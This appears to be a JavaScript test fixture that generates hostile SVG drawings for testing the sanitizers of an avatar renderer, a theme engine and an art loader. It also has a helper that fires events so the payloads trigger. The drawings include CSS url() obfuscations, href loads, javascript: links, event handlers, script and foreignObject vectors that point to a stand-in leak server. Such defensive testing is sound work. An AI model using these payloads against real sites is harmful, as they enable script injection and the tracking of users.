// Hostile SVG drawings, one way each of reaching another host or running script, for the tests
// that inline them through the avatar renderer, the theme engine and the piece-art loader.
// `leak` is the address of a server standing in for another host (its path names the case);
// a payload that runs sets window.__pwned to the case's name. Every drawing keeps one plain
// rectangle so that the renderers draw it.

const SVG_OPEN = '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 100 100"';
const BOX = '<rect class="box" x="10" y="10" width="80" height="80" fill="none" stroke="#000"/>';

function drawing(body, rootAttrs = '') {
  return `${SVG_OPEN}${rootAttrs ? ' ' + rootAttrs : ''}>${BOX}${body}</svg>`;
}

// [name, (leak, name) => SVG text]; names are lower-case letters and digits (avatar ids).
export const HOSTILE = [
  ['imageset', (l) => drawing('', `style="background-image:image-set(&quot;${l}/a.png&quot; 1x)"`)],
  ['webkitimageset', (l) => drawing(`<rect width="5" height="5" style="-webkit-mask-image:-webkit-image-set(url(${l}/a.png) 1x)"/>`)],
  ['escapedurl', (l) => drawing('', `style="background-image:u\\72l(${l}/a.png)"`)],
  ['quotedparen', (l) => drawing('', `style="background-image:url('${l}/a).png')"`)],
  ['unclosedurl', (l) => drawing('', `style="background:red;background-image:url('${l}/a.png"`)],
  ['maskimageset', (l) => drawing(`<rect width="5" height="5" style="mask-image:image-set('${l}/a.png' 1x)"/>`)],
  ['upperurl', (l) => drawing(`<rect width="5" height="5" style="MASK-IMAGE:URL(${l}/a.png)"/>`)],
  ['entityurl', (l) => drawing(`<rect width="5" height="5" style="mask-image:&#x75;&#x72;l(${l}/a.png)"/>`)],
  ['crossfade', (l) => drawing('', `style="background-image:cross-fade(url(${l}/a.png) 50%, url(${l}/b.png))"`)],
  ['customprop', (l) => drawing(`<rect width="5" height="5" style="--x:url(${l}/a.png);mask-image:var(--x)"/>`)],
  ['blockimageset', (l) => drawing(`<style>.m{mask-image:image-set("${l}/a.png" 1x)}</style><rect class="m" width="5" height="5"/>`)],
  ['blockescape', (l) => drawing(`<style>.m{mask-image:u\\rl(${l}/a.png)}</style><rect class="m" width="5" height="5"/>`)],
  ['blockcomment', (l) => drawing(`<style>.m{mask:/* x */url(${l}/a.png)}</style><rect class="m" width="5" height="5"/>`)],
  ['blockquoted', (l) => drawing(`<style>.m{mask-image:url('${l}/a).png')}</style><rect class="m" width="5" height="5"/>`)],
  ['blockunclosed', (l) => drawing(`<rect class="m" width="5" height="5"/><style>.m{fill:red;mask-image:url('${l}/a.png</style>`)],
  ['import', (l) => drawing(`<style>@import url(${l}/a.css); @import "${l}/b.css"; .box{stroke:red}</style>`)],
  ['fontface', (l) => drawing(`<style>@font-face{font-family:leak;src:url(${l}/a.woff2)}.t{font-family:leak}</style><text class="t" x="5" y="50">Hi</text>`)],
  ['mediarule', (l) => drawing(`<style>@media all{.m{mask-image:url(${l}/a.png)}}@supports (display:block){.m{mask-image:url(${l}/b.png)}}</style><rect class="m" width="5" height="5"/>`)],
  ['filterurl', (l) => drawing(`<rect width="5" height="5" style="filter:url(${l}/f.svg#f)"/><rect width="5" height="5" filter="url(${l}/g.svg#f)"/>`)],
  ['cursorurl', (l) => drawing(`<rect width="50" height="50" cursor="url(${l}/b.png), auto"/>`, `style="cursor:url(${l}/a.png), auto"`)],
  ['presentation', (l) => drawing(`<rect width="5" height="5" mask="url(${l}/m.svg#m)" clip-path="url(${l}/c.svg#c)" fill="url(${l}/p.svg#p)"/>`
    + `<path d="M0 0L9 9" marker-start="url(${l}/k.svg#k)" marker-end="URL(${l}/k.svg#k)"/>`)],
  ['imagehref', (l) => drawing(`<image href="${l}/a.png" width="5" height="5"/><image xlink:href="${l}/b.png" width="5" height="5"/>`)],
  ['usehref', (l) => drawing(`<use href="${l}/a.svg#x"/><use xlink:href="${l}/b.svg#x"/>`)],
  ['feimage', (l) => drawing(`<filter id="fi"><feImage href="${l}/a.png"/><feImage xlink:href="${l}/b.png"/></filter><rect width="5" height="5" filter="url(#fi)"/>`)],
  ['animhref', (l) => drawing(`<image width="5" height="5" href="#box"><set attributeName="href" to="${l}/a.png"/>`
    + `<animate attributeName="xlink:href" values="${l}/b.png;${l}/c.png" dur="1s"/></image>`)],
  ['animcss', (l) => drawing(`<rect width="5" height="5"><set attributeName="mask" to="url(${l}/a.svg#m)"/>`
    + `<animate attributeName="fill" values="red;url(${l}/b.svg#p)" dur="1s"/></rect>`)],
  ['anchors', (l, n) => drawing(`<a href="javascript:window.__pwned='${n}'"><rect id="js" width="5" height="5"/></a>`
    + `<a xlink:href="${l}/page.html"><rect id="away" width="5" height="5"/></a>`)],
  ['handlers', (l, n) => drawing(`<rect width="5" height="5" onclick="window.__pwned='${n}'" onmouseover="window.__pwned='${n}'"/>`
    + `<set attributeName="onclick" to="window.__pwned='${n}'"/>`, `onload="window.__pwned='${n}'" ONLOAD="window.__pwned='${n}'"`)],
  ['script', (l, n) => drawing(`<script>window.__pwned='${n}'</script><script href="${l}/a.js"/>`
    + `<x:script xmlns:x="http://www.w3.org/1999/xhtml">window.__pwned='${n}'</x:script>`)],
  ['foreign', (l, n) => drawing(`<foreignObject width="50" height="50"><div xmlns="http://www.w3.org/1999/xhtml">`
    + `<img src="${l}/a.png" onerror="window.__pwned='${n}'"/><iframe src="${l}/b.html"></iframe></div></foreignObject>`)],
  ['stylesheetpi', (l) => `<?xml-stylesheet href="${l}/a.css" type="text/css"?>${drawing('')}`],
  ['xmlbase', (l) => drawing(`<g xml:base="${l}/"><image href="a.png" width="5" height="5"/><use href="b.svg#x"/></g>`)],
];

// Each case's drawing for a leak origin: [[name, svg]].
export function hostileDrawings(leakOrigin) {
  return HOSTILE.map(([name, make]) => [name, make(`${leakOrigin}/${name}`, name)]);
}

// In the page: makes every inlined drawing under `roots` do whatever it could, deterministically:
// animations run to their end, every element gets the events a user or the loader would give
// it, and style and layout are computed so every image the drawing still names is requested.
export function provokeInPage(selectors) {
  for (const sel of selectors) {
    for (const root of document.querySelectorAll(sel)) {
      for (const svg of root.querySelectorAll('svg')) {
        try { svg.setCurrentTime(5); } catch { /* not an outermost drawing */ }
      }
      for (const el of root.querySelectorAll('*')) {
        getComputedStyle(el).getPropertyValue('mask-image');
        for (const type of ['load', 'click', 'mouseover', 'mousedown', 'focus', 'error', 'begin']) {
          const ev = type === 'click' || type.startsWith('mouse') ? new MouseEvent(type, { bubbles: true, cancelable: true }) : new Event(type);
          el.dispatchEvent(ev);
        }
      }
      root.getBoundingClientRect();
    }
  }
  return true;
}
